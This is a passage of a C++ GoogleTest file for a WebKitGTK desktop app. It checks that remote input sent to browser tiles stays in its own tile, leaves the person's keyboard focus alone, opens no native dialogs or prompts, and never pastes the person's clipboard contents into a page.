// Two browser tiles over the real main window under a private X server, worked the way the
// platform's canvas works them while the person has the keyboard in the other tile: typed keys and
// keys the page leaves alone reach only their own tile, a click leaves the person's focus where
// it was, a tile partly left of the window is cut off there, and muting gives up when the window
// thread does not answer.
#include "browser/devtools.hpp"
#include "browser/page_actions.hpp"
#include "desktop/framework.hpp"
#include "desktop/main_thread.hpp"
#include "desktop_support.hpp"
#include "fakeplatform/fake_platform.hpp"
#include "local/heartbeat.hpp"
#include "shell/app.hpp"
#include "shell/dispatcher.hpp"
#include "tile_window.hpp"

#include <gdk/gdk.h>
#include <gtest/gtest.h>
#include <gtk/gtk.h>
#include <webkit2/webkit2.h>

#include <atomic>
#include <condition_variable>
#include <csignal>
#include <cstdlib>
#include <functional>
#include <map>
#include <mutex>
#include <optional>
#include <set>
#include <thread>

using namespace qv;
using namespace qv::desktop;
using namespace qv::test;
using namespace std::chrono_literals;

namespace {

// Every key the page hears, whether or not a field takes it; a field to type into and a button.
const char* kKeysPage = R"HTML(<!doctype html><html><head><style>
html, body { margin: 0; background: #fff; } input { position: absolute; left: 40px; top: 120px; width: 200px; }
</style></head><body><input id="f"><script>
window.keys = [];
document.addEventListener('keydown', (e) => keys.push(e.key), true);
</script></body></html>)HTML";

// Where a tile's view lies in its window (logical pixels) and how wide it is laid out.
struct Laid {
    int x = 0, y = 0, width = 0;
    bool operator==(const Laid&) const = default;
};

std::string text(const Laid& l)
{
    return std::to_string(l.x) + "," + std::to_string(l.y) + " " + std::to_string(l.width) + " wide";
}

// Finds the tile view showing `url` among the window's widgets.
WebKitWebView* view_showing(GtkWidget* widget, const std::string& url)
{
    if (WEBKIT_IS_WEB_VIEW(widget)) {
        const char* uri = webkit_web_view_get_uri(WEBKIT_WEB_VIEW(widget));
        return uri && url == uri ? WEBKIT_WEB_VIEW(widget) : nullptr;
    }
    if (!GTK_IS_CONTAINER(widget))
        return nullptr;
    WebKitWebView* found = nullptr;
    GList* children = gtk_container_get_children(GTK_CONTAINER(widget));
    for (GList* c = children; c && !found; c = c->next)
        found = view_showing(GTK_WIDGET(c->data), url);
    g_list_free(children);
    return found;
}

Laid laid_out(GtkWindow* main, const std::string& url)
{
    return run_on_main_sync([&] {
        Laid l;
        WebKitWebView* view = view_showing(GTK_WIDGET(main), url);
        GdkWindow* own = view ? gtk_widget_get_window(GTK_WIDGET(view)) : nullptr;
        GdkWindow* top = gtk_widget_get_window(GTK_WIDGET(main));
        if (!own || !top)
            return Laid { -9999, -9999, 0 };
        int vx = 0, vy = 0, tx = 0, ty = 0;
        gdk_window_get_origin(own, &vx, &vy);
        gdk_window_get_origin(top, &tx, &ty);
        l.x = vx - tx;
        l.y = vy - ty;
        l.width = gtk_widget_get_allocated_width(GTK_WIDGET(view));
        return l;
    });
}

// Whether the tile view showing `url` has the window's keyboard focus.
bool has_keyboard(GtkWindow* main, const std::string& url)
{
    return run_on_main_sync([&] {
        WebKitWebView* view = view_showing(GTK_WIDGET(main), url);
        return view && gtk_window_get_focus(main) == GTK_WIDGET(view);
    });
}

void run_child(const std::string& name)
{
    run_child_test("TileInputChild." + name, { { "QV_TILE_INPUT_CHILD", "1" } }, temp_dir() + "/child.log");
}

} // namespace

TEST(TileInputChild, TwoTiles)
{
    if (!std::getenv("QV_TILE_INPUT_CHILD"))
        GTEST_SKIP() << "runs only inside TileInput.TwoTiles";
    auto x = own_display();
    ASSERT_TRUE(x);

    fake::FakePlatform site;
    site.on(
        "GET", "/a", [](const fake::Request&) { return fake::Response::text(kKeysPage, 200, "text/html"); }, true);
    site.on(
        "GET", "/b", [](const fake::Request&) { return fake::Response::text(kKeysPage, 200, "text/html"); }, true);
    const std::string page_a = site.base_url() + "/a", page_b = site.base_url() + "/b";

    std::mutex mutex;
    std::vector<std::string> failures;
    std::vector<std::string> loaded;
    std::thread worker;
    GtkWindow* main_window = nullptr;
    AppBuilder builder;
    builder.manage_states();
    builder.setup([&](App& app) {
        worker = std::thread([&, a = &app] {
            App& app = *a;
            auto check = [&](bool ok, const std::string& what) {
                if (!ok) {
                    std::lock_guard lock(mutex);
                    failures.push_back(what);
                }
                return ok;
            };
            auto eval = [&](const std::string& tile, const std::string& expr) {
                auto r = browser::page_evaluate(app, tile, expr);
                return r ? *r : "ERROR " + r.error().message;
            };
            auto act = [&](const std::string& what, const std::string& tile, const std::string& text, double x = 0,
                           double y = 0) {
                browser::PageAction a;
                a.act = what;
                a.tile = tile;
                a.text = text;
                a.x = x;
                a.y = y;
                return browser::browser_act(app, a);
            };
            auto events = [&](const std::string& e, const OrderedJson& p) {
                if (e == "browser:nav" && p.value("loading", true) == false) {
                    std::lock_guard lock(mutex);
                    loaded.push_back(p.value("url", ""));
                }
            };
            auto has_loaded = [&](const std::string& url) {
                std::lock_guard lock(mutex);
                return std::find(loaded.begin(), loaded.end(), url) != loaded.end();
            };
            auto run = [&] {
                auto& desktop = *app.desktop;
                check(desktop.open_tile("main", "browser-a", page_a, 0, 0, 400, 300, events).has_value(), "open a");
                check(desktop.open_tile("main", "browser-b", page_b, 420, 0, 400, 300, events).has_value(), "open b");
                if (!check(eventually([&] { return has_loaded(page_a) && has_loaded(page_b); }), "pages not loaded"))
                    return;

                // The person works in tile B's field: the keyboard is there.
                (void)desktop.focus_tile("browser-b");
                (void)eval("b", "document.getElementById('f').focus()");
                check(has_keyboard(main_window, page_b), "tile b does not have the keyboard");

                // Meanwhile the platform types into tile A, whose page has no field to take it,
                // and presses Escape there: A hears every key, B none.
                auto typed = act("type", "a", "secret123");
                check(typed.value("ok", false) && typed.value("detail", "") == "typed 9 characters",
                    "typing: " + typed.dump());
                auto escaped = act("key", "a", "escape");
                check(escaped.value("ok", false), "escape: " + escaped.dump());
                check(eval("a", "keys.join('')") == "\"secret123Escape\"", "tile a heard " + eval("a", "keys"));
                check(eval("b", "keys.length") == "0", "tile b heard " + eval("b", "keys"));
                check(eval("b", "document.getElementById('f').value") == "\"\"",
                    "tile b's field got " + eval("b", "document.getElementById('f').value"));

                // A click into A's field leaves the keyboard with B, and typing then fills A's field.
                auto clicked = act("click", "a", "", 60, 130);
                check(clicked.value("ok", false), "click: " + clicked.dump());
                check(has_keyboard(main_window, page_b), "the click took the keyboard from tile b");
                check(act("type", "a", "hi").value("ok", false), "typing after the click");
                check(eval("a", "document.getElementById('f').value") == "\"hi\"",
                    "tile a's field got " + eval("a", "document.getElementById('f').value"));
                check(eval("b", "document.getElementById('f').value") == "\"\"", "tile b's field changed");

                // Partly left of and above the window, the tile is cut off there, not moved.
                check(desktop.place_tile("browser-a", -100, -20, 400, 300, true).has_value(), "place a");
                Laid want { -100, -20, 400 };
                check(eventually([&] { return laid_out(main_window, page_a) == want; }),
                    "tile a laid out at " + text(laid_out(main_window, page_a)));

                // The window thread busy beyond the limit: muting says so instead of waiting on.
                std::mutex hold_mutex;
                std::condition_variable hold_cv;
                bool held = false, release = false;
                run_on_main([&] {
                    std::unique_lock lock(hold_mutex);
                    held = true;
                    hold_cv.notify_all();
                    // Let go when the test says so (or, should muting wait for ever, much later).
                    hold_cv.wait_for(lock, 60s, [&] { return release; });
                });
                {
                    std::unique_lock lock(hold_mutex);
                    hold_cv.wait(lock, [&] { return held; });
                }
                app.timings.get<browser::BrowserTiming>().mute_wait = 500ms;
                auto muted = invoke_blocking(app, "browser_mute", { { "id", "a" }, { "muted", true } });
                {
                    std::lock_guard lock(hold_mutex);
                    release = true;
                    hold_cv.notify_all();
                }
                check(!muted && muted.error().message == "the webview did not answer",
                    "muting with the window thread busy: " + (muted ? dump_json(*muted) : muted.error().message));
                app.timings.get<browser::BrowserTiming>() = {};
                auto unmuted = invoke_blocking(app, "browser_mute", { { "id", "a" }, { "muted", false } });
                check(unmuted && *unmuted == false, "unmuting afterwards");
            };
            run();
            app.desktop->request_exit(0);
        });
    });
    auto ctx = build_context();
    ASSERT_TRUE(ctx);
    auto app = builder.build(std::move(*ctx), RunOptions {});
    ASSERT_TRUE(app) << app.error().message;
    for (auto& [label, win] : (*app)->toplevels())
        if (label == "main")
            main_window = win;
    ASSERT_NE(main_window, nullptr);
    int code = (*app)->run([](App&, const RunEvent&) {});
    worker.join();
    EXPECT_EQ(code, 0);
    std::lock_guard lock(mutex);
    for (const auto& f : failures)
        ADD_FAILURE() << f;
    (void)app->release();
}

TEST(TileInput, TwoTiles) { run_child("TwoTiles"); }

namespace {

// The application's own page in the main window: a field, and what the page hears of the
// keyboard (keys, and the window losing or getting it).
const char* kAppPage = R"HTML(<!doctype html><html><body><input id="cf"><script>
window.keys = []; window.log = [];
document.addEventListener('keydown', (e) => keys.push(e.key), true);
window.addEventListener('blur', () => log.push('blur'));
window.addEventListener('focus', () => log.push('focus'));
</script></body></html>)HTML";

// Nothing to focus: a Tab runs off the page's end at once.
const char* kBarePage = R"HTML(<!doctype html><html><body><p>nothing to focus here</p><script>
window.keys = [];
document.addEventListener('keydown', (e) => keys.push(e.key), true);
</script></body></html>)HTML";

// Everything on a page that the engine answers with something native. Each row of the table
// works one of them.
const char* kNativePage = R"HTML(<!doctype html><html><head><style>
html, body { margin: 0; background: #fff; height: 100%; } * { font: 14px sans-serif; }
.at { position: absolute; }
</style></head><body>
<select id="s" class="at" style="left:20px;top:20px;width:150px"><option>one</option><option>two</option></select>
<input id="file" type="file" class="at" style="left:20px;top:60px">
<input id="color" type="color" class="at" style="left:20px;top:100px">
<input id="date" type="date" class="at" style="left:20px;top:140px">
<button id="dialogs" class="at" style="left:20px;top:180px;width:80px;height:30px">dialogs</button>
<button id="print" class="at" style="left:120px;top:180px;width:80px;height:30px">print</button>
<button id="ask" class="at" style="left:220px;top:180px;width:80px;height:30px">ask</button>
<input id="dl" list="fruit" class="at" style="left:20px;top:220px"><datalist id="fruit"><option value="apple"><option value="apricot"></datalist>
<a id="auth" href="/auth" class="at" style="left:220px;top:220px;width:80px;height:30px">auth</a>
<button id="fs" class="at" style="left:20px;top:260px;width:80px;height:30px">full</button>
<a id="drag" href="/elsewhere" class="at" style="left:120px;top:260px;font-size:30px">drag me</a>
<button id="later" class="at" style="left:220px;top:300px;width:80px;height:30px">later</button>
<script>
const $ = (id) => document.getElementById(id);
$('dialogs').onclick = () => { alert('hi'); window.said = [confirm('sure?'), prompt('name?', 'x')]; };
$('print').onclick = () => { print(); window.printed = true; };
$('ask').onclick = () => {
  window.asked = [];
  const note = (what) => (v) => asked.push(what + ':' + v);
  try { document.body.requestPointerLock(); } catch (e) {}
  Notification.requestPermission().then(note('notify'));
  navigator.geolocation.getCurrentPosition(note('where'), (e) => note('where')(e.code));
  navigator.mediaDevices.getUserMedia({ audio: true }).then(note('mic'), (e) => note('mic')(e.name));
};
$('fs').onclick = () => document.body.requestFullscreen().then(() => (window.full = 'yes'), () => (window.full = 'no'));
$('later').onclick = () => setTimeout(() => { $('file').click(); $('s').showPicker && $('s').showPicker(); window.later = true; }, 50);
</script></body></html>)HTML";

// The app's own view in the main window (under the overlay once a tile is laid over it).
WebKitWebView* app_view(GtkWindow* main)
{
    GtkWidget* child = gtk_bin_get_child(GTK_BIN(main));
    if (GTK_IS_OVERLAY(child))
        child = gtk_bin_get_child(GTK_BIN(child));
    return WEBKIT_IS_WEB_VIEW(child) ? WEBKIT_WEB_VIEW(child) : nullptr;
}

// The JSON value of a script evaluated in a view (the app's own, which the page calls do not
// reach), or a text saying why there is none.
std::string eval_in_view(WebKitWebView* view, const std::string& script)
{
    struct Slot {
        std::mutex m;
        std::condition_variable cv;
        std::optional<std::string> out;
    };
    auto slot = std::make_shared<Slot>();
    run_on_main([view, script, slot] {
        webkit_web_view_evaluate_javascript(
            view, script.c_str(), -1, nullptr, nullptr, nullptr,
            +[](GObject* source, GAsyncResult* res, gpointer data) {
                std::unique_ptr<std::shared_ptr<Slot>> s(static_cast<std::shared_ptr<Slot>*>(data));
                GError* error = nullptr;
                JSCValue* v = webkit_web_view_evaluate_javascript_finish(WEBKIT_WEB_VIEW(source), res, &error);
                std::string out = "no value";
                if (v) {
                    char* json = jsc_value_to_json(v, 0);
                    out = json ? json : "undefined";
                    g_free(json);
                    g_object_unref(v);
                } else if (error) {
                    out = std::string("error ") + error->message;
                    g_error_free(error);
                }
                std::lock_guard lock((*s)->m);
                (*s)->out = out;
                (*s)->cv.notify_all();
            },
            new std::shared_ptr<Slot>(slot));
    });
    std::unique_lock lock(slot->m);
    if (!slot->cv.wait_for(lock, 30s, [&] { return slot->out.has_value(); }))
        return "no answer";
    return *slot->out;
}

// Where the person's keyboard is: the window's focus widget, whether it has the focus, and the
// focused element of the app's page with what that page heard of focus.
std::string keyboard_of(GtkWindow* main)
{
    WebKitWebView* app = run_on_main_sync([&] { return app_view(main); });
    std::string where = run_on_main_sync([&] {
        GtkWidget* f = gtk_window_get_focus(main);
        std::string s = !f          ? "nothing"
            : f == GTK_WIDGET(app)  ? "app"
            : WEBKIT_IS_WEB_VIEW(f) ? std::string("tile ") + (webkit_web_view_get_uri(WEBKIT_WEB_VIEW(f)) ?: "")
                                    : G_OBJECT_TYPE_NAME(f);
        if (f && !gtk_widget_has_focus(f))
            s += " (without the focus)";
        return s;
    });
    return where + ", app page " + eval_in_view(app, "[document.hasFocus(), document.activeElement.id, log.join(' ')]");
}

// Whatever native shows over the person's screen besides the main window: windows, a grab of the
// pointer or the keyboard, a dialog inside the tile's own view.
std::string native_ui(GtkWindow* main, WebKitWebView* tile)
{
    return run_on_main_sync([&] {
        std::string s;
        GList* tops = gtk_window_list_toplevels();
        for (GList* t = tops; t; t = t->next)
            if (t->data != main && gtk_widget_get_visible(GTK_WIDGET(t->data)))
                s += std::string(" window ") + G_OBJECT_TYPE_NAME(t->data);
        g_list_free(tops);
        if (GtkWidget* grab = gtk_grab_get_current())
            s += std::string(" grab ") + G_OBJECT_TYPE_NAME(grab);
        GdkDisplay* display = gdk_display_get_default();
        GdkSeat* seat = gdk_display_get_default_seat(display);
        if (gdk_display_device_is_grabbed(display, gdk_seat_get_pointer(seat)))
            s += " pointer grabbed";
        if (gdk_display_device_is_grabbed(display, gdk_seat_get_keyboard(seat)))
            s += " keyboard grabbed";
        if (tile)
            gtk_container_forall(
                GTK_CONTAINER(tile),
                +[](GtkWidget* child, gpointer out) {
                    if (gtk_widget_get_visible(child))
                        *static_cast<std::string*>(out) += std::string(" in the tile ") + G_OBJECT_TYPE_NAME(child);
                },
                &s);
        return s;
    });
}

// Puts away what a failed row left open, so that the next row starts clean.
void put_away(GtkWindow* main)
{
    run_on_main_sync([&] {
        GList* tops = gtk_window_list_toplevels();
        for (GList* t = tops; t; t = t->next)
            if (t->data != main && gtk_widget_get_visible(GTK_WIDGET(t->data)))
                gtk_widget_hide(GTK_WIDGET(t->data));
        g_list_free(tops);
        while (GtkWidget* grab = gtk_grab_get_current())
            gtk_grab_remove(grab);
        GdkSeat* seat = gdk_display_get_default_seat(gdk_display_get_default());
        gdk_seat_ungrab(seat);
        return 0;
    });
}

// The person's own keyboard and mouse, through the X server as a device would.
void xdotool(const std::vector<std::string>& args)
{
    std::vector<std::string> argv { "xdotool" };
    argv.insert(argv.end(), args.begin(), args.end());
    auto tool = Child::spawn(argv, {});
    if (tool)
        (void)tool->wait_for(30s);
}

void person_types(const std::string& key) { xdotool({ "key", key }); }

// A click at (x, y) of the tile's view.
void person_clicks(WebKitWebView* view, int x, int y, int button)
{
    auto [rx, ry] = run_on_main_sync([&] {
        int ox = 0, oy = 0;
        gdk_window_get_origin(gtk_widget_get_window(GTK_WIDGET(view)), &ox, &oy);
        return std::pair { ox + x, oy + y };
    });
    xdotool({ "mousemove", std::to_string(rx), std::to_string(ry), "click", std::to_string(button) });
}

// The window in front with the app's page holding the keyboard, its field focused or not.
void keyboard_to_app(GtkWindow* main, bool field)
{
    WebKitWebView* app = run_on_main_sync([&] {
        gtk_window_present(main);
        WebKitWebView* v = app_view(main);
        gtk_widget_grab_focus(GTK_WIDGET(v));
        return v;
    });
    // The page hears of the focus a moment later.
    eventually([&] { return eval_in_view(app, "document.hasFocus()") == "true"; }, 20s);
    eval_in_view(app,
        field ? "document.getElementById('cf').focus(); log.length = 0; keys.length = 0"
              : "document.activeElement.blur(); log.length = 0; keys.length = 0");
}

// The window application with kAppPage in its main window, for `body`.
void with_window(const std::function<void(App&, GtkWindow*, const Check&)>& body)
{
    run_window_app([&](App& app, GtkWindow* main, const Check& check) {
        WebKitWebView* view = run_on_main_sync([&] {
            WebKitWebView* v = app_view(main);
            webkit_web_view_load_html(v, kAppPage, "http://app.test/");
            return v;
        });
        if (check(eventually([&] { return eval_in_view(view, "typeof window.log") == "\"object\""; }),
                "the app's page never loaded"))
            body(app, main, check);
    });
}

Json act(App& app, const std::string& what, const std::string& tile, const std::string& text, double x = 0,
    double y = 0, const std::string& button = "left")
{
    browser::PageAction a;
    a.act = what;
    a.tile = tile;
    a.text = text;
    a.x = x;
    a.y = y;
    a.button = button;
    return browser::browser_act(app, a);
}

} // namespace

// The platform presses Tab in a tile: the page's focus moves on within it, but the person's
// keyboard stays where it was, wherever that is, and what they type next goes there.
TEST(TileInputChild, RemoteKeysKeepTheKeyboard)
{
    if (!std::getenv("QV_TILE_INPUT_CHILD"))
        GTEST_SKIP() << "runs only inside TileInput.RemoteKeysKeepTheKeyboard";
    auto x = own_display();
    ASSERT_TRUE(x);
    fake::FakePlatform site;
    site.on(
        "GET", "/bare", [](const fake::Request&) { return fake::Response::text(kBarePage, 200, "text/html"); }, true);
    site.on(
        "GET", "/b", [](const fake::Request&) { return fake::Response::text(kKeysPage, 200, "text/html"); }, true);
    const std::string bare = site.base_url() + "/bare", page_b = site.base_url() + "/b";

    with_window([&](App& app, GtkWindow* main, const Check& check) {
        auto& desktop = *app.desktop;
        std::mutex mutex;
        std::set<std::string> loaded;
        auto events = [&](const std::string& e, const OrderedJson& p) {
            if (e == "browser:nav" && p.value("loading", true) == false) {
                std::lock_guard lock(mutex);
                loaded.insert(p.value("url", ""));
            }
        };
        check(desktop.open_tile("main", "browser-a", bare, 0, 100, 400, 300, events).has_value(), "open a");
        check(desktop.open_tile("main", "browser-b", page_b, 420, 100, 400, 300, events).has_value(), "open b");
        if (!eventually([&] {
                std::lock_guard lock(mutex);
                return loaded.count(bare) && loaded.count(page_b);
            }))
            return (void)check(false, "the pages never loaded");
        WebKitWebView* app_page = run_on_main_sync([&] { return app_view(main); });
        auto keyboard_to_b = [&] {
            run_on_main_sync([&] {
                gtk_window_present(main);
                return 0;
            });
            (void)desktop.focus_tile("browser-b");
            page_value(app, "b",
                "document.getElementById('f').focus(); document.getElementById('f').value = ''; keys.length = 0");
            eval_in_view(app_page, "document.activeElement.blur(); log.length = 0; keys.length = 0");
        };
        struct Row {
            const char* where;
            std::function<void()> put_keyboard;
            const char* tile; // where the platform presses Tab
            std::string keyboard; // where the keyboard stays
            std::function<std::string()> typed; // what the person's key reached
            std::string want_typed;
        };
        const std::string on_b = "tile " + page_b + ", app page [false,\"\",\"\"]";
        std::vector<Row> rows {
            { "the app's page, no field focused", [&] { keyboard_to_app(main, false); }, "a",
                "app, app page [true,\"\",\"\"]", [&] { return eval_in_view(app_page, "keys.join()"); }, "\"q\"" },
            { "a field of the app's page", [&] { keyboard_to_app(main, true); }, "a",
                "app, app page [true,\"cf\",\"\"]",
                [&] { return eval_in_view(app_page, "document.getElementById('cf').value"); }, "\"q\"" },
            { "a field of another tile", keyboard_to_b, "a", on_b,
                [&] { return page_value(app, "b", "document.getElementById('f').value"); }, "\"q\"" },
            { "the same tile's only field", keyboard_to_b, "b", on_b,
                [&] { return page_value(app, "b", "keys.join()"); }, "\"Tab,q\"" },
        };
        for (const auto& row : rows) {
            row.put_keyboard();
            std::string before = keyboard_of(main);
            check(before == row.keyboard,
                std::string(row.where) + ": the keyboard is not there to begin with: " + before);
            auto pressed = act(app, "key", row.tile, "tab");
            check(pressed.value("ok", false), std::string(row.where) + ": Tab " + pressed.dump());
            check(page_value(app, row.tile, "keys.includes('Tab')") == "true",
                std::string(row.where) + ": the page never heard the Tab");
            std::string after = keyboard_of(main);
            check(after == row.keyboard, std::string(row.where) + ": the keyboard moved to " + after);
            check(native_ui(main, nullptr).empty(), std::string(row.where) + ": " + native_ui(main, nullptr));
            // The person types on: their key reaches where they were, not the tile the platform drives.
            person_types("q");
            check(eventually([&] { return row.typed() == row.want_typed; }, 20s),
                std::string(row.where) + ": the person's key reached " + row.typed() + ", tile a heard "
                    + page_value(app, "a", "keys.join()"));
            page_value(app, "a", "keys.length = 0");
        }
    });
}

TEST(TileInput, RemoteKeysKeepTheKeyboard) { run_child("RemoteKeysKeepTheKeyboard"); }

// Remote input makes the page do what it does, and shows the person nothing else: no menu,
// picker, dialog, permission prompt or drag opens over their screen or takes their keyboard,
// and the page is told no as if someone had said no. The person's own click still gets the menu.
TEST(TileInputChild, RemoteInputOpensNothingNative)
{
    if (!std::getenv("QV_TILE_INPUT_CHILD"))
        GTEST_SKIP() << "runs only inside TileInput.RemoteInputOpensNothingNative";
    auto x = own_display();
    ASSERT_TRUE(x);
    fake::FakePlatform site;
    site.on(
        "GET", "/native", [](const fake::Request&) { return fake::Response::text(kNativePage, 200, "text/html"); },
        true);
    site.on(
        "GET", "/auth",
        [](const fake::Request&) {
            auto r = fake::Response::text("who are you?", 401, "text/plain");
            r.headers.emplace_back("WWW-Authenticate", "Basic realm=\"tile\"");
            return r;
        },
        true);

    with_window([&](App& app, GtkWindow* main, const Check& check) {
        auto& desktop = *app.desktop;
        std::mutex mutex;
        std::map<std::string, int> loads_ended; // by address
        auto events = [&](const std::string& e, const OrderedJson& p) {
            if (e == "browser:nav" && p.value("loading", true) == false) {
                std::lock_guard lock(mutex);
                ++loads_ended[p.value("url", "")];
            }
        };
        auto ended = [&](const std::string& url) {
            std::lock_guard lock(mutex);
            return loads_ended[url];
        };
        auto has_loaded = [&](const std::string& url) { return ended(url) > 0; };
        auto address = [&](const std::string& tile) { return site.base_url() + "/native?" + tile; };
        auto click = [&](double x, double y, const char* button = "left") {
            return [=, &app](const std::string& tile) { return act(app, "click", tile, "", x, y, button); };
        };
        auto page_is = [&](const char* expression, const char* want) {
            return [=, &app](const std::string& tile) { return page_value(app, tile, expression) == want; };
        };
        auto mouse = [&](const std::string& tile, const char* type, double x, double y, int buttons) {
            Json params { { "type", type }, { "x", x }, { "y", y }, { "button", "left" }, { "buttons", buttons },
                { "clickCount", 1 } };
            auto r = browser::tile_devtools_call(app, tile, "Input.dispatchMouseEvent", dump_json(params));
            return r ? Json { { "ok", true } } : Json { { "ok", false }, { "error", r.error().message } };
        };
        struct Row {
            const char* what;
            std::function<Json(const std::string&)> input;
            // The page is done with the input (it went on after a refusal); true at once for most.
            std::function<bool(const std::string&)> done;
        };
        auto at_once = [](const std::string&) { return true; };
        std::vector<Row> rows {
            { "a right click (the context menu)", click(300, 380, "right"), at_once },
            { "a click on a list (its pop-up)", click(60, 30), at_once },
            { "a click on a file field (the file chooser)", click(60, 70), at_once },
            { "a click on a colour field (the colour chooser)", click(40, 110), at_once },
            { "a click on a date field (the calendar)", click(40, 150), at_once },
            { "alert, confirm and prompt", click(60, 195), page_is("window.said", "[false,null]") },
            { "print", click(160, 195), page_is("window.printed", "true") },
            { "pointer lock, notifications, location and microphone", click(260, 195),
                page_is("window.asked.length", "3") },
            { "typing into a field with suggestions",
                [&](const std::string& tile) {
                    auto clicked = act(app, "click", tile, "", 60, 230);
                    return clicked.value("ok", false) ? act(app, "type", tile, "ap") : clicked;
                },
                at_once },
            { "a link to a page that asks for a password", click(240, 230),
                // The page stays, and its load's end is told again.
                [&](const std::string& tile) { return ended(address(tile)) >= 2; } },
            { "full screen", click(60, 275), page_is("window.full", "\"no\"") },
            { "a drag",
                [&](const std::string& tile) {
                    Json last;
                    for (auto [type, x, y, buttons] : { std::tuple { "mouseMoved", 140.0, 275.0, 0 },
                             { "mousePressed", 140.0, 275.0, 1 }, { "mouseMoved", 150.0, 280.0, 1 },
                             { "mouseMoved", 170.0, 300.0, 1 }, { "mouseMoved", 250.0, 360.0, 1 } })
                        if (!(last = mouse(tile, type, x, y, buttons)).value("ok", false))
                            return last;
                    return last;
                },
                at_once },
            { "a file chooser and a list asked for just after the click", click(260, 315),
                page_is("window.later", "true") },
        };
        int n = 0;
        for (const auto& row : rows) {
            // Each row in a tile of its own, fresh from the page's start.
            std::string id = "n" + std::to_string(++n), url = address(id);
            check(desktop.open_tile("main", "browser-" + id, url, 0, 100, 400, 420, events).has_value(), "open");
            if (!eventually([&] { return has_loaded(url); })) {
                check(false, std::string(row.what) + ": the page never loaded");
                continue;
            }
            WebKitWebView* view = run_on_main_sync([&] { return view_showing(GTK_WIDGET(main), url); });
            keyboard_to_app(main, true);
            std::string before = keyboard_of(main);
            check(before == "app, app page [true,\"cf\",\"\"]", std::string(row.what) + ": to begin with " + before);
            auto answer = row.input(id);
            check(answer.value("ok", false), std::string(row.what) + ": " + answer.dump());
            check(eventually([&] { return row.done(id); }), std::string(row.what) + ": the page never went on");
            // What the page asked for reaches the window before the page answers a script.
            (void)page_value(app, id, "1");
            check(native_ui(main, view).empty(), std::string(row.what) + " showed" + native_ui(main, view));
            check(keyboard_of(main) == before, std::string(row.what) + ": the keyboard moved to " + keyboard_of(main));
            put_away(main);
            (void)mouse(id, "mouseReleased", 250, 360, 1);
            (void)desktop.close_tile("browser-" + id);
        }

        // The person's own right click in a tile the platform drove still opens the menu; remote
        // input after it is remote again.
        std::string url = address("person");
        check(desktop.open_tile("main", "browser-p", url, 0, 100, 400, 420, events).has_value(), "open");
        check(eventually([&] { return has_loaded(url); }), "the person's page never loaded");
        WebKitWebView* view = run_on_main_sync([&] { return view_showing(GTK_WIDGET(main), url); });
        check(act(app, "click", "p", "", 300, 380, "right").value("ok", false), "the platform's right click");
        check(native_ui(main, view).empty(), "the platform's right click showed" + native_ui(main, view));
        person_clicks(view, 300, 380, 3);
        check(eventually([&] { return native_ui(main, view).find("GtkMenu") != std::string::npos; }, 20s),
            "the person's right click showed" + native_ui(main, view));
        run_on_main_sync([&] {
            for (GList* m = gtk_menu_get_for_attach_widget(GTK_WIDGET(view)); m; m = m->next)
                gtk_menu_popdown(GTK_MENU(m->data));
            return 0;
        });
        check(
            eventually([&] { return native_ui(main, view).empty(); }, 20s), "the menu stayed" + native_ui(main, view));
        check(act(app, "click", "p", "", 300, 380, "right").value("ok", false), "the platform's right click again");
        (void)page_value(app, "p", "1");
        check(native_ui(main, view).empty(),
            "the platform's right click after the person's showed" + native_ui(main, view));
    });
}

TEST(TileInput, RemoteInputOpensNothingNative) { run_child("RemoteInputOpensNothingNative"); }

namespace {

// A field that has the page's focus, with everything pasted into the page noted, and buttons
// whose script asks for the clipboard in each way a page can.
const char* kPastePage = R"HTML(<!doctype html><html><head><style>
html, body { margin: 0; background: #fff; } * { font: 14px sans-serif; }
textarea { position: absolute; left: 20px; top: 20px; width: 300px; height: 80px; }
button { position: absolute; top: 120px; width: 100px; height: 30px; }
</style></head><body><textarea id="t"></textarea>
<button id="exec" style="left:20px">exec</button><button id="read" style="left:140px">read</button>
<script>
window.got = [];
document.addEventListener('paste', (e) => got.push('paste:' + (e.clipboardData ? e.clipboardData.getData('text/plain') : '')), true);
const $ = (id) => document.getElementById(id);
$('exec').onclick = () => { got.push('exec:' + document.execCommand('paste')); $('t').focus(); };
$('read').onclick = () => {
  window.readDone = false;
  const done = (v) => { got.push('read:' + v); window.readDone = true; };
  try { navigator.clipboard.readText().then(done, (e) => done(e.name)); } catch (e) { done(e.name); }
};
</script></body></html>)HTML";

} // namespace

// The person has selected a secret in another program (the X selection) and copied it (the
// clipboard); the platform drives a tile with a text field. No remote input and nothing the
// page does with remote input as its gesture brings the secret into the page.
TEST(TileInputChild, RemoteInputNeverPastesThePersonsSelection)
{
    if (!std::getenv("QV_TILE_INPUT_CHILD"))
        GTEST_SKIP() << "runs only inside TileInput.RemoteInputNeverPastesThePersonsSelection";
    auto x = own_display();
    ASSERT_TRUE(x);
    fake::FakePlatform site;
    site.on(
        "GET", "/paste", [](const fake::Request&) { return fake::Response::text(kPastePage, 200, "text/html"); }, true);
    const std::string secret = "hunter2-secret";

    with_window([&](App& app, GtkWindow* main, const Check& check) {
        run_on_main_sync([&] {
            for (GdkAtom which : { GDK_SELECTION_PRIMARY, GDK_SELECTION_CLIPBOARD })
                gtk_clipboard_set_text(gtk_clipboard_get(which), secret.c_str(), -1);
            return 0;
        });
        auto held = [&](GdkAtom which) {
            return run_on_main_sync([&] {
                char* text = gtk_clipboard_wait_for_text(gtk_clipboard_get(which));
                std::string out = text ? text : "";
                g_free(text);
                return out;
            });
        };
        check(held(GDK_SELECTION_PRIMARY) == secret && held(GDK_SELECTION_CLIPBOARD) == secret,
            "the secret is not in the selection and clipboard to begin with");

        auto devtools = [&](const std::string& tile, const std::string& method, Json params) {
            auto r = browser::tile_devtools_call(app, tile, method, dump_json(params));
            return r ? Json { { "ok", true } } : Json { { "ok", false }, { "error", r.error().message } };
        };
        auto raw_middle = [&](const std::string& tile) {
            Json last;
            for (const char* type : { "mousePressed", "mouseReleased" })
                last = devtools(tile, "Input.dispatchMouseEvent",
                    Json { { "type", type }, { "x", 60 }, { "y", 50 }, { "button", "middle" }, { "buttons", 4 },
                        { "clickCount", 1 } });
            return last;
        };
        auto key_with = [&](const char* key, int modifiers) {
            return [&, key, modifiers](const std::string& tile) {
                Json last;
                for (const char* type : { "keyDown", "keyUp" })
                    last = devtools(tile, "Input.dispatchKeyEvent",
                        Json { { "type", type }, { "key", key }, { "modifiers", modifiers } });
                return last;
            };
        };
        struct Row {
            const char* what;
            std::function<Json(const std::string&)> input;
            std::optional<bool> answered_ok; // whether the platform is told it was done (any when none)
            const char* page_saw; // what the page noted, as JSON text (anything without the secret when null)
        };
